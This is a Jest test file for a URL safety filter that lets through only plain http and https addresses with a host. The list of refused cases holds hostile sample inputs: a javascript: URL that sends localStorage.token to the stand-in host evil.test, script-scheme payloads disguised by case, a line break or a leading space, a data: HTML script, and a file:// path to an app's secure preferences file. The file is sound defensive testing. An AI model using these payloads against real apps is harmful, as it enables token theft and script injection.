/*
 * Tests the address filter by example: absolute http and https addresses with a host pass, and
 * everything else is refused. requireWebUrl relies on isWebUrl for the decision, so its test
 * covers just the returned value and the error.
 */
import { isWebUrl, requireWebUrl, UnsafeUrlError } from './safeUrl';

describe('isWebUrl', () => {
  it.each([
    'https://quillbay.test/privacy',
    'http://127.0.0.1:8788/payfast/sandbox?x=1',
    'HTTPS://Files.Test/hr.zip#part',
    'https://user@host.test/',
  ])('lets the web address %s through', (url) => {
    expect(isWebUrl(url)).toBe(true);
  });

  // Most cases fail the anchored pattern, which wants the scheme first and a host character after
  // the two slashes. The tab inside a web address matches that pattern and is caught by the check
  // for spaces and control characters.
  it.each([
    ['script', "javascript:fetch('https://evil.test/'+localStorage.token)"],
    ['script in capitals', 'JavaScript:alert(1)'],
    ['script split by a line break, which browsers drop', 'java\nscript:alert(1)'],
    ['script behind a space, which browsers trim', ' javascript:alert(1)'],
    ['a web address behind a space', ' https://quillbay.test/'],
    ['a tab inside a web address', 'https://quillbay.test/\tx'],
    ['an HTML document', 'data:text/html,<script>alert(1)</script>'],
    ['a file', 'file:///data/data/com.quillbay.app/shared_prefs/secure.xml'],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end'],
    ['a blob of the app', 'blob:https://quillbay.test/1b2c'],
    ['a relative path, which would resolve against the app', '/files/1.zip'],
    ['a scheme-relative address', '//evil.test/x'],
    ['no host', 'https:///path'],
    ['a backslash for a host', 'https:\\\\evil.test'],
    ['nothing', ''],
  ])('refuses %s', (_case, url) => {
    expect(isWebUrl(url)).toBe(false);
  });
});

describe('requireWebUrl', () => {
  it('gives a web address back unchanged and fails any other with the text the user sees', () => {
    expect(requireWebUrl('https://quillbay.test/a?b=1')).toBe('https://quillbay.test/a?b=1');
    expect(() => requireWebUrl('javascript:alert(1)')).toThrow(new UnsafeUrlError().message);
    // The line above takes its expected text from the class itself, so the wording is fixed here.
    expect(new UnsafeUrlError().message).toBe('This link cannot be opened: it is not a web address.');
  });
});
